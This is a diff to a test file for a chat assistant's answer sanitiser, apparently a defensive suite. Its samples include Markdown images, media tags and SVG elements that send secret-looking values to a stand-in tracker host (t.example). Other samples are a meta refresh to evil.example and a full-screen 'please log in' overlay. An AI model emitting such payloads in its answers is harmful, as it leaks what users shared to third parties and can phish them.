@@ -1,4 +1,4 @@
-import { render } from "@testing-library/react";
+import { fireEvent, render, screen } from "@testing-library/react";
 import { describe, expect, it } from "vitest";
 import { AnswerContent } from "../../src/chat/AnswerContent";
 import { copyText, plainSnippet, prepareAnswerText, spaceListStarts, viewerLinks } from "../../src/chat/answerText";
@@ -10,6 +10,8 @@ import { statusLineText } from "../../src/chat/statusLine";
 import { stepLook } from "../../src/chat/StepList";
 import type { ChatSource } from "../../src/chat/types";
 import { t, type Translate } from "../../src/i18n/I18nDictionary";
+import { onPageEvent } from "../../src/shell/pageEvents";
+import { remoteFrameDocuments } from "./helpers";
 
 const tr: Translate = (key, vars) => t(key, vars, "de");
 
@@ -88,6 +90,60 @@ describe("the sanitised answer", () => {
     ["meta refresh", '<meta http-equiv="refresh" content="0;url=https://evil.example">', "meta"],
   ])("removes %s", (_n, html, selector) => {
     expect(draw(html).querySelectorAll(selector)).toHaveLength(0);
+  });
+
+  let nextAnswer = 700;
+  // Each answer points at a third party (t.example) that would learn what the assistant read; the
+  // list names the addresses that loading the answer's remote content brings back.
+  it.each<[string, string, string[]]>([
+    ["a Markdown image", "Umsatz ![x](https://t.example/md.gif?d=geheim-umsatz)", ["md.gif"]],
+    ["an img element", '<img src="https://t.example/img.gif?d=geheim">', ["img.gif"]],
+    ["video with poster, autoplaying", '<video src="https://t.example/v.mp4" poster="https://t.example/poster.gif" autoplay muted></video>', ["poster.gif", "v.mp4"]],
+    ["audio source", '<audio autoplay><source src="https://t.example/a.mp3"></audio>', ["a.mp3"]],
+    ["a CSS background", '<div style="background: url(https://t.example/bg.gif)">x</div>', []],
+    ["an image input", '<input type="image" src="https://t.example/in.gif">', ["in.gif"]],
+    ["an svg image", '<svg><image href="https://t.example/svg.gif"></image></svg>', ["svg.gif"]],
+    ["srcset", '<img srcset="https://t.example/set.gif 1x">', []],
+  ])("remote content stays out until the user loads it for that answer: %s", (_n, md, loaded) => {
+    const remote = (root: ParentNode) =>
+      [...root.querySelectorAll("*")].flatMap((el) => [...el.attributes].map((a) => a.value)).join(" ").match(/t\.example\/[\w.]+/g)?.map((x) => x.slice(10)).sort() ?? [];
+    const c = render(<AnswerContent content={md} queryLogId={nextAnswer++} sources={[]} />).container;
+    expect(remote(c)).toEqual([]);
+    expect(c.querySelector("[autoplay]")).toBeNull();
+    const bar = screen.queryByTestId("answer-remote-bar");
+    expect(bar !== null).toBe(loaded.length > 0);
+    if (bar) fireEvent.click(screen.getByText("Externe Inhalte laden"));
+    // Loaded, it lives only in frames whose page allows it; the answer itself still fetches nothing.
+    expect(remote(c)).toEqual([]);
+    const frames = remoteFrameDocuments(c);
+    expect(frames.flatMap((d) => remote(d)).sort()).toEqual(loaded);
+    for (const d of frames) {
+      expect(d.querySelector("[autoplay]")).toBeNull();
+      for (const m of d.querySelectorAll("video, audio")) expect(m.getAttribute("preload")).toBe("none");
+    }
+  });
+
+  it("keeps the knowledge server's own images and inline data without asking", () => {
+    const c = draw('![a](https://kb.test/documents/4/raw) <img src="data:image/png;base64,AA">');
+    expect([...c.querySelectorAll("img")].map((i) => i.getAttribute("src"))).toEqual(["https://kb.test/documents/4/raw", "data:image/png;base64,AA"]);
+    expect(screen.queryByTestId("answer-remote-bar")).toBeNull();
+  });
+
+  it("takes position, size and stacking out of styles and keeps harmless ones", () => {
+    const c = draw('<div id="cover" style="position: fixed; inset: 0; z-index: 99999; width: 100vw; color: red; background-color: #fff; \\70 osition: fixed">Bitte anmelden</div>');
+    const style = c.querySelector("#cover")?.getAttribute("style") ?? "";
+    expect(style).not.toMatch(/position|inset|z-index|width|osition/);
+    expect(style).toMatch(/color: red/);
+    expect(style).toMatch(/background-color/);
+  });
+
+  it("an answer image opens in the lightbox", () => {
+    const seen: unknown[] = [];
+    const off = onPageEvent("lightbox", (d) => seen.push(d));
+    const c = draw("![Plan](data:image/png;base64,AA)");
+    fireEvent.click(c.querySelector("img")!);
+    off();
+    expect(seen).toEqual([{ src: "data:image/png;base64,AA", alt: "Plan" }]);
   });
 
   it("keeps the answers' own HTML and links", () => {
